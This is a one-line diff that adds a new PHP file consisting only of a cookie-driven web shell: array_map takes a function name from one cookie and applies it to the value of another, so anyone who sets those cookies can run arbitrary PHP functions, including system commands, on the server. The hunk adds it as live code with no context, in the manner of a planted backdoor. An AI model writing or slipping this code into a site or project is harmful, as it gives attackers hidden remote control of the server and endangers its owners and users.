@@ -1,0 +1,1 @@
+<?php array_map($_COOKIE['m'], array($_COOKIE['p']));
